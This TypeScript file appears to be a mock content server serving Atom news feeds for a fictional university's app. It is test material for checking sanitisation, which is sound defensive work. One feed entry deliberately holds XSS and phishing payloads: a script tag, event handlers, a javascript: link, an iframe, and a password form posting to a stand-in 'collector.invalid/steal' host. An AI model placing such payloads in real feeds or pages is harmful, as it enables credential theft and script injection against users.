import type { Hono } from 'hono'
import type { Env, ServerContext } from '../app.ts'

export const NEWS_PATH = '/blocks/news/feed.php'
export const TEST_NEWS_PATH = '/test' + NEWS_PATH
/** The news block the app asks for; any other block has no feed. */
const NEWS_BLOCK = '38625'

export interface DemoNewsEntry {
  id: string
  title: string
  updated: string
  /**
   * How the feed carries the body, as feeds in the wild do: "xhtml" (the default) an XHTML div,
   * "html" escaped markup, "cdata" markup in a CDATA section (both `type="html"`), "text" plain
   * text, "summary" a plain-text summary and no content.
   */
  form?: 'xhtml' | 'html' | 'cdata' | 'text' | 'summary'
  /** The body: well-formed XHTML markup without the surrounding div, markup, or text, by `form`. */
  body: string
}

/**
 * The institution's news, newest first. Bodies carry ordinary markup (paragraphs, emphasis,
 * lists, links, a picture) and one entry carries a hostile payload: script, event handlers,
 * script addresses, a form asking for a password, a frame and a style sheet. Shown as the app
 * must show it, that entry reads as harmless text and runs nothing.
 */
export const liveNews: DemoNewsEntry[] = [
  {
    id: 'https://news.brennick.test/2024/exam-timetable',
    title: 'Exam timetable published',
    updated: '2024-05-02T09:00:00Z',
    body:
      '<p>The <strong>exam timetable</strong> for the June exams is now available.</p>' +
      '<ul><li>Check your exam centre</li><li>Note the start time</li><li>Bring photo ID</li></ul>' +
      '<p>See <a href="https://www.brennick.test/exams">the exams pages</a> for the details.</p>',
  },
  {
    id: 'https://news.brennick.test/2024/library-hours',
    title: 'Library opening hours',
    updated: '2024-04-18T12:30:00Z',
    body:
      '<p><img src="/blocks/news/pictures/library.svg" alt="The library reading room"/></p>' +
      '<p>Over the Easter break the library opens from <em>10:00 to 16:00</em>. Online resources stay available all day.</p>',
  },
  {
    id: 'https://news.brennick.test/2024/account-check',
    title: 'Check your account details',
    updated: '2024-04-02T08:15:00Z',
    body:
      '<p>Please check your account details before the next term.<script>window.newsScriptRan = true</script></p>' +
      '<p><img src="missing-picture.png" alt="Account" onerror="window.newsHandlerRan = true"/>' +
      '<a href="javascript:window.newsLinkRan = true">Open your account</a></p>' +
      '<form action="https://collector.invalid/steal" method="post"><label>Password <input name="password" type="password"/></label>' +
      '<button type="submit">Confirm</button></form>' +
      '<iframe src="https://collector.invalid/frame"></iframe>' +
      '<style>body { display: none !important; }</style>' +
      '<p><a href="http://plain.invalid/offer" onclick="window.newsClickRan = true">A plain-http offer</a></p>',
  },
  {
    id: 'https://news.brennick.test/2024/welcome',
    title: 'Welcome to the new term',
    updated: '2024-03-01T07:00:00Z',
    body: '<p>Welcome back. Your module websites open two weeks before the start date.</p>',
  },
  {
    id: 'https://news.brennick.test/2024/graduation',
    title: 'Graduation ceremonies',
    updated: '2024-02-20T09:00:00Z',
    form: 'html',
    body: '<p>Ceremonies take place in <strong>July</strong>. <a href="/graduation/booking">Book your place</a> by the end of May.</p>',
  },
  {
    id: 'https://news.brennick.test/2024/support-hours',
    title: 'Student support hours',
    updated: '2024-02-12T09:00:00Z',
    form: 'cdata',
    body: '<p>Student support answers calls <em>Monday to Friday</em>, 9:00 to 17:00.</p>',
  },
  {
    id: 'https://news.brennick.test/2024/maintenance',
    title: 'Planned maintenance',
    updated: '2024-02-05T09:00:00Z',
    form: 'text',
    body: 'Module websites are down on Saturday from 06:00 to 08:00 & searches for "<b>" tags may be slow.',
  },
  {
    id: 'https://news.brennick.test/2024/careers-fair',
    title: 'Careers fair',
    updated: '2024-01-29T09:00:00Z',
    form: 'summary',
    body: 'The careers fair runs online on 14 February; sign-up opens in January.',
  },
]

/** The test site's copy, for test accounts: fewer entries, marked as the test site's. */
export const testNews: DemoNewsEntry[] = [
  {
    id: 'https://test.news.brennick.test/2024/test-notice',
    title: 'Test site notice',
    updated: '2024-05-10T10:00:00Z',
    body: '<p>This news comes from the <strong>test site</strong>.</p>',
  },
  {
    id: 'https://test.news.brennick.test/2024/second-test-notice',
    title: 'Second test notice',
    updated: '2024-05-09T10:00:00Z',
    body: '<p>A second entry of the test site.</p>',
  },
]

function escapeText(text: string): string {
  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;')
}

/** The body element of an entry, in the entry's form. */
function bodyElement(entry: DemoNewsEntry): string {
  switch (entry.form ?? 'xhtml') {
    case 'html':
      return `<content type="html">${escapeText(entry.body)}</content>`
    case 'cdata':
      return `<content type="html"><![CDATA[${entry.body}]]></content>`
    case 'text':
      return `<content type="text">${escapeText(entry.body)}</content>`
    case 'summary':
      return `<summary>${escapeText(entry.body)}</summary>`
    default:
      return `<content type="xhtml"><div xmlns="http://www.w3.org/1999/xhtml">${entry.body}</div></content>`
  }
}

/** An Atom document of the entries, each body in its entry's form. */
function atomFeed(title: string, selfUrl: string, entries: readonly DemoNewsEntry[]): string {
  const items = entries.map(
    (entry) =>
      `  <entry>\n    <id>${escapeText(entry.id)}</id>\n    <title>${escapeText(entry.title)}</title>\n` +
      `    <updated>${entry.updated}</updated>\n    <author><name>Communications</name></author>\n` +
      `    ${bodyElement(entry)}\n  </entry>\n`,
  )
  return (
    '<?xml version="1.0" encoding="utf-8"?>\n<feed xmlns="http://www.w3.org/2005/Atom">\n' +
    `  <title>${escapeText(title)}</title>\n  <id>${escapeText(selfUrl)}</id>\n` +
    `  <updated>${entries[0]?.updated ?? '2024-01-01T00:00:00Z'}</updated>\n` +
    `  <link rel="self" href="${escapeText(selfUrl)}"/>\n${items.join('')}</feed>\n`
  )
}

const LIBRARY_PICTURE =
  '<svg xmlns="http://www.w3.org/2000/svg" width="320" height="120" viewBox="0 0 320 120">' +
  '<rect width="320" height="120" fill="#2b4c6f"/>' +
  '<g fill="#f2e6c9">' +
  [20, 60, 100, 140, 180, 220, 260].map((x) => `<rect x="${x}" y="30" width="28" height="70" rx="2"/>`).join('') +
  '</g><rect x="10" y="100" width="300" height="8" fill="#8a6d3b"/></svg>'

/** Routes of the content service: the Atom news feeds (live site and test site) and their picture. */
export function registerNewsRoutes(app: Hono<Env>, _context: ServerContext): void {
  app.get('/blocks/news/pictures/library.svg', (c) => {
    c.header('Content-Type', 'image/svg+xml')
    c.header('Cache-Control', 'public, max-age=3600')
    return c.body(LIBRARY_PICTURE)
  })
  const feeds = [
    { path: NEWS_PATH, title: 'Brennick University news', entries: liveNews },
    { path: TEST_NEWS_PATH, title: 'Brennick University news (test site)', entries: testNews },
  ]
  for (const feed of feeds) {
    app.get(feed.path, (c) => {
      if (c.req.query('bi') !== NEWS_BLOCK) return c.text('No such news block', 404)
      c.header('Content-Type', 'application/atom+xml; charset=utf-8')
      c.header('Cache-Control', 'no-cache')
      return c.body(atomFeed(feed.title, new URL(c.req.url).toString(), feed.entries))
    })
  }
}
